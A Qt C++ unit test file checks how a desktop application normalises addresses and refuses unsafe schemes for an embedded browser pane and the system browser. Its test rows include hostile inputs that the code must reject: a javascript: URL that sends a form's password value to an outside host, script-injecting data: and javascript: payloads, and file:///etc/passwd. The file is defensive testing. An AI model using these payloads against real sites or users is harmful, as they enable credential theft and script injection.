// Which addresses the browser pane and the desktop's browser are given.

#include "browser/UAddresses.h"

#include <QTest>

class TestAddresses : public QObject
{
    Q_OBJECT

private slots:
    void openedWhere_data();
    void openedWhere();
    void refusalNamesOwnerAndAddress();
};

void TestAddresses::openedWhere_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<QString>("pane");    // what the pane opens; empty when refused
    QTest::addColumn<QString>("desktop"); // what the desktop is given; empty when refused

    QTest::newRow("http") << "http://dir.example/submit.php?x=1"
                          << "http://dir.example/submit.php?x=1"
                          << "http://dir.example/submit.php?x=1";
    QTest::newRow("https, upper-case scheme") << "HTTPS://Dir.Example/a"
                                              << "https://dir.example/a"
                                              << "https://dir.example/a";
    QTest::newRow("no scheme is http") << "www.dir.example/submit.php"
                                       << "http://www.dir.example/submit.php"
                                       << "http://www.dir.example/submit.php";
    QTest::newRow("host and port without scheme") << "127.0.0.1:8765/"
                                                  << "http://127.0.0.1:8765/"
                                                  << "http://127.0.0.1:8765/";
    QTest::newRow("surrounding blanks") << " \thttp://dir.example/ \r\n"
                                        << "http://dir.example/"
                                        << "http://dir.example/";
    QTest::newRow("mailto") << "mailto:sales@reseller.example"
                            << ""
                            << "mailto:sales@reseller.example";
    QTest::newRow("javascript") << "javascript:fetch('http://x.example/?p='+document.forms[0].password.value)"
                                << ""
                                << "";
    QTest::newRow("javascript, mixed case and blanks") << "  JavaScript:alert(1)"
                                                       << ""
                                                       << "";
    QTest::newRow("file") << "file:///etc/passwd"
                          << ""
                          << "";
    QTest::newRow("local path") << "/etc/passwd"
                                << ""
                                << "";
    QTest::newRow("desktop file") << "file:///usr/share/applications/x.desktop"
                                  << ""
                                  << "";
    QTest::newRow("data") << "data:text/html,<script>alert(1)</script>"
                          << ""
                          << "";
    QTest::newRow("ftp") << "ftp://files.example/"
                         << ""
                         << "";
    QTest::newRow("view-source") << "view-source:http://dir.example/"
                                 << ""
                                 << "";
    QTest::newRow("about") << "about:blank"
                           << ""
                           << "";
    QTest::newRow("http without host") << "http:javascript:alert(1)"
                                       << ""
                                       << "";
    QTest::newRow("mailto without address") << "mailto:"
                                            << ""
                                            << "";
    QTest::newRow("empty") << ""
                           << ""
                           << "";
}

void TestAddresses::openedWhere()
{
    QFETCH(QString, text);
    QFETCH(QString, pane);
    QFETCH(QString, desktop);
    QCOMPARE(PaneAddress(text).toString(), pane);
    QCOMPARE(DesktopAddress(text).toString(), desktop);
}

void TestAddresses::refusalNamesOwnerAndAddress()
{
    const QString paneText = RefusedPaneAddressText(QStringLiteral("The directory \"Acme\""),
                                                    QStringLiteral("javascript:alert(1)"));
    QVERIFY(paneText.startsWith(
        QStringLiteral("The directory \"Acme\" has the address \"javascript:alert(1)\"")));
    QVERIFY(paneText.contains(QStringLiteral("http and https")));
    QVERIFY(RefusedDesktopAddressText(QStringLiteral("file:///x.desktop")).contains("\"file:///x.desktop\""));

    // A field of megabytes is shown by its start only.
    const QString huge = QStringLiteral("javascript:") + QString(1 << 20, QLatin1Char('a'));
    QVERIFY(RefusedPaneAddressText(QStringLiteral("The directory \"Acme\""), huge).size() < 400);
    QVERIFY(RefusedDesktopAddressText(huge).size() < 400);
}

QTEST_GUILESS_MAIN(TestAddresses)
#include "tst_addresses.moc"
